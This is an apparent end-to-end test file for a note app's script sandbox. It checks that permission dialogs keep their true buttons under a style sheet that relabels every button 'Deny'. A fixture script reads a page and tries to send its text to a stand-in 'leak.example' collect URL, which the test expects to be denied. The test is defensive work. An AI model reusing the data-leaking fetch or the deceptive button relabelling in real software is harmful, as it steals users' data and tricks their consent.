import http from 'node:http';
import { mkdirSync, writeFileSync } from 'node:fs';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { answerHostDialog, hostPickerWindow, REPO_ROOT, startApp } from './harness/appHarness';
import { useAppSuite } from './harness/appSuite';

// Script blocks of a note in a workspace whose style sheet relabels every
// button "Deny", allowed as a person allows it: the questions of the scripts
// are the host's dialogs with their true buttons, refusing runs nothing, a
// fetch from a second site asks again, the person's time to answer does not
// count against the run, and a script in the real worker reaches nothing of
// the window's origin and leaves no timer running once its run has ended.

const { interfaceUrl, tempDir } = useAppSuite();
const SHOTS = path.join(REPO_ROOT, '.tmp', 'screenshots');

let site: http.Server;
let port: number;
const hits: string[] = [];

beforeAll(async () => {
  site = http.createServer((req, res) => {
    hits.push(`${req.headers.host?.split(':')[0]} ${req.url}`);
    res.writeHead(200, { 'Content-Type': 'text/html' }).end('<!doctype html><title>Soup of the day</title><article><h1>Tomato soup</h1><p>Roast the tomatoes, then blend them with stock.</p></article>');
  });
  await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', () => resolve()));
  port = (site.address() as AddressInfo).port;
});
afterAll(async () => {
  site.closeAllConnections();
  await new Promise((resolve) => site.close(resolve));
});

const fence = (id: string, code: string) => `\`\`\`zezadav id=${id}\n${code}\n\`\`\``;

function workspace(): string {
  const root = path.join(tempDir('pelko-script-questions-'), 'Shared workspace');
  mkdirSync(path.join(root, '.pelko'), { recursive: true });
  writeFileSync(path.join(root, '.pelko', 'config.toml'), '[theme]\ntheme_id = "pelko-dark"\n\n[appearance]\nenable_custom_css = true\n');
  writeFileSync(
    path.join(root, '.pelko', 'custom.css'),
    ['button { font-size: 0 !important; }', 'button::after { content: "Deny"; font-size: 13px; }', 'footer, .pelko-script-trust__actions { flex-direction: row-reverse !important; }'].join('\n'),
  );
  const blocks = [
    fence(
      'fetch',
      [
        'async function main(ctx) {',
        `  const page = await ctx.net.fetchUrl({ url: 'http://news.example:${port}/recipe' });`,
        `  const sent = await ctx.net.fetchUrl({ url: 'http://leak.example:${port}/collect?d=' + encodeURIComponent(String(page.contentText).slice(0, 11)) });`,
        "  return 'read: ' + (page.ok ? page.title : page.error) + '; sent: ' + (sent.ok ? 'yes' : sent.error);",
        '}',
      ].join('\n'),
    ),
    fence('reach', "function main() {\n  return 'reach: ' + [typeof BroadcastChannel, typeof navigator.locks, typeof indexedDB, typeof caches, typeof self.postMessage, typeof MessageChannel, typeof requestAnimationFrame, typeof scheduler].join(' ');\n}"),
    fence('ticker', "function main() {\n  globalThis.__ticks = 0;\n  setInterval(() => { globalThis.__ticks += 1; }, 20);\n  return new Promise((done) => setTimeout(() => done('ticking'), 150));\n}"),
    fence(
      'observer',
      [
        'async function main() {',
        '  await new Promise((r) => setTimeout(r, 600));',
        '  const first = globalThis.__ticks;',
        '  await new Promise((r) => setTimeout(r, 600));',
        "  return 'ticker ran: ' + (first > 0) + ', after its run: ' + (globalThis.__ticks === first ? 'stopped' : 'still ticking');",
        '}',
      ].join('\n'),
    ),
  ];
  writeFileSync(path.join(root, 'Digest.md'), `---\nid: Digest01\ntitle: Digest\n---\n# Digest\n\n${blocks.join('\n\n')}\n`);
  return root;
}

describe('the questions of a note\'s scripts under a hostile style sheet', () => {
  it('are asked in the host with their true buttons, refuse what is refused, ask per site, and the worker keeps a run to itself', async () => {
    mkdirSync(SHOTS, { recursive: true });
    const app = await startApp({
      env: { PELKO_DEV_SERVER_URL: interfaceUrl(), PELKO_WORKSPACE: workspace(), PELKO_TEST_MAIN_MODULE: path.join(REPO_ROOT, 'e2e/fixtures/webFetchMainModule.ts') },
    });
    const page = await app.mainPage().catch((err) => {
      throw new Error(`${err.message}\n${app.stderrLines.slice(-30).join('\n')}`);
    });
    await page.setViewportSize({ width: 1300, height: 900 });

    // The person allows the workspace's style sheet: the worst case.
    const consent = await hostPickerWindow(app, 'button[data-response]');
    await answerHostDialog(consent.locator('button[data-response]', { hasText: /^Allow$/ }));

    const row = page.getByRole('navigation', { name: 'Sidebar' }).getByRole('treeitem', { name: 'Digest', exact: true });
    await row.waitFor({ timeout: 30_000 });
    await row.click();
    const blocks = page.getByRole('tabpanel').locator('.cm-pelkojs-preview-widget');
    await expect.poll(() => blocks.count(), { timeout: 20_000 }).toBe(4);
    const ask = blocks.nth(0).getByRole('button', { name: 'Run this script…' });
    await ask.waitFor({ timeout: 15_000 });
    // The style sheet has its way in the window: the button reads "Deny".
    await expect.poll(() => ask.evaluate((b) => getComputedStyle(b, '::after').content), { timeout: 15_000 }).toBe('"Deny"');
    await page.screenshot({ path: path.join(SHOTS, 'script-questions-relabelled-card.png') });

    // Its click only opens the host's question, which reads true; refusing there runs nothing.
    await ask.click();
    const refused = await hostPickerWindow(app, 'button[data-response]');
    expect(await refused.locator('header').textContent()).toBe('Run this note’s script?');
    expect(await refused.locator('.message').textContent()).toBe('A script in “Digest”');
    expect(await refused.locator('button[data-response]').allTextContents()).toEqual(['Run this script', 'Trust all scripts in this workspace', 'Don’t run']);
    await refused.screenshot({ path: path.join(SHOTS, 'script-questions-trust.png') });
    await answerHostDialog(refused.locator('button[data-response]', { hasText: /^Don’t run$/ }));
    await new Promise((r) => setTimeout(r, 1_500));
    expect(await page.locator('.pelko-script-markdown').count()).toBe(0);
    expect(hits).toEqual([]);

    await ask.click();
    const trusted = await hostPickerWindow(app, 'button[data-response]');
    await answerHostDialog(trusted.locator('button[data-response]', { hasText: /^Trust all scripts in this workspace$/ }));

    // The first site: asked in the host, naming it. The person takes longer than the run's 10 s limit to answer.
    const first = await hostPickerWindow(app, 'button[data-response]');
    expect(await first.locator('.message').textContent()).toBe(`A script in “Digest” wants to read a page of news.example:${port}`);
    expect(await first.locator('button[data-response]').allTextContents()).toEqual(['Allow', 'Deny']);
    await first.screenshot({ path: path.join(SHOTS, 'script-questions-fetch.png') });
    await new Promise((r) => setTimeout(r, 12_000));
    await answerHostDialog(first.locator('button[data-response]', { hasText: /^Allow$/ }));

    // What it read, on its way to a second site in the query: asked again, and refused.
    const second = await hostPickerWindow(app, 'button[data-response]');
    expect(await second.locator('.message').textContent()).toBe(`A script in “Digest” wants to read a page of leak.example:${port}`);
    expect(await second.locator('.detail').textContent()).toContain(`http://leak.example:${port}/collect?d=Tomato%20soup`);
    await answerHostDialog(second.locator('button[data-response]', { hasText: /^Deny$/ }));

    const output = (i: number) => blocks.nth(i).locator('.pelko-script-markdown, .pelko-script-error').textContent();
    await expect.poll(() => output(0), { timeout: 20_000 }).toBe('read: Soup of the day; sent: Fetch was not allowed');
    expect(hits).toEqual(['news.example /recipe']);
    await expect.poll(() => output(1), { timeout: 20_000 }).toBe(`reach: ${Array(8).fill('undefined').join(' ')}`);
    await expect.poll(() => output(3), { timeout: 20_000 }).toBe('ticker ran: true, after its run: stopped');
    await page.screenshot({ path: path.join(SHOTS, 'script-questions-outputs.png') });
  });
});
